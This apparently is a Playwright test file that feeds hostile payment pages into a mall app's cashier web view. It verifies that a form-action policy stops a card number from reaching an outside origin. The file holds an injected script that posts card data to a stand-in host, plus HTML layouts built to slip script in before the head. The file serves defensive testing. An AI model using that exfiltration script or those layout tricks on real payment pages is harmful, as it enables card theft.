// A hostile payment page in the cashiers' web view: whatever its markup, its forms reach only the
// payment origins (in the demo build the app's own origin), never an outside one.
import { test, expect, type Page } from '@playwright/test'
import { consentGiven, forceAnswer, resetMall, signIn, topScreen } from './support'

const OUTSIDE = 'http://outside.test/collect'
/** a script the outside origin answers only once the payment origin has had its form */
const HELD = 'http://outside.test/held.js'

/**
 * Posts a form to the outside origin, then one to the app's own origin, each into a frame of its
 * own so both go whatever becomes of the other; a refused form is noted in `__refused`.
 */
function hostileScript(own: string): string {
  return `<script>
window.__refused = [];
document.addEventListener('securitypolicyviolation', function (e) { window.__refused.push(e.effectiveDirective + ' ' + e.blockedURI) });
function post(url, name) {
  var root = document.body || document.documentElement;
  var f = document.createElement('iframe'); f.name = name; root.appendChild(f);
  var form = document.createElement('form'); form.method = 'post'; form.action = url; form.target = name;
  var i = document.createElement('input'); i.name = 'card'; i.value = '6222020000000000'; form.appendChild(i);
  root.appendChild(form); form.submit();
}
post(${JSON.stringify(OUTSIDE)}, 'out');
post(${JSON.stringify(own)}, 'own');
</script>`
}

const layouts: [string, (script: string) => string][] = [
  ['a plain page', (s) => `<!doctype html><html><head><meta charset="utf-8"><title>pay</title></head><body><p>pay</p>${s}</body></html>`],
  ['a <header> before the head', (s) => `<!doctype html><header>pay</header><html><head><title>pay</title></head><body>${s}</body></html>`],
  ['a <head> inside a comment', (s) => `<!doctype html><!-- <head> --><html><head><title>pay</title>${s}</head><body></body></html>`],
  // the outside script holds the parser after the early one, so its forms go before the head is read
  ['a script before the head', (s) => `<!doctype html><html>${s}<script src="${HELD}"></script><head><title>pay</title></head><body></body></html>`],
]

const cashiers = [
  { name: 'member cashier', route: '/pages/pay/pay', call: '/MobileApi/Pay/Payment', signedIn: true },
  { name: 'payment-link cashier', route: '/pages/msg-pay/pay', call: '/MobileApi/Pay/FastH5Payment', signedIn: false },
]

async function refusals(page: Page): Promise<string[]> {
  const frame = await (await page.locator('.vn-webview').elementHandle())?.contentFrame()
  return ((await frame?.evaluate(() => (window as unknown as { __refused?: string[] }).__refused ?? []).catch(() => [])) ?? []) as string[]
}

for (const cashier of cashiers) {
  for (const [layout, page_] of layouts) {
    test(`${cashier.name}: a payment page with ${layout} posts only to the payment origin`, async ({ page, baseURL }) => {
      await resetMall(page)
      await consentGiven(page)
      if (cashier.signedIn) await signIn(page)
      const own = new URL('/__demo__/gateway', baseURL).href
      const ownPost = page.waitForRequest((r) => r.url() === own && r.method() === 'POST')
      const outside: string[] = []
      await page.route(HELD, async (route) => {
        await ownPost
        await route.fulfill({ status: 200, contentType: 'text/javascript', body: '' })
      })
      await page.route(OUTSIDE, (route) => {
        outside.push(route.request().url())
        return route.fulfill({ status: 200, contentType: 'text/html', body: 'taken' })
      })
      await forceAnswer(page, { path: cashier.call, data: { QRCode: page_(hostileScript(own)), BankAccount: '', PayNO: 'VN202612280001' } })

      await page.goto('/#' + cashier.route + '?orderNO=VN202612280001')
      await expect(topScreen(page).locator('.vn-pay__amount')).toHaveText('961.00')
      await topScreen(page).getByRole('button', { name: '使用支付宝支付' }).click()

      // the payment origin gets its form; the outside one was refused by the policy and got nothing
      expect((await ownPost).postData()).toBe('card=6222020000000000')
      await expect.poll(() => refusals(page)).toContainEqual(expect.stringMatching(/^form-action http:\/\/outside\.test/))
      expect(outside).toStrictEqual([])
    })
  }
}
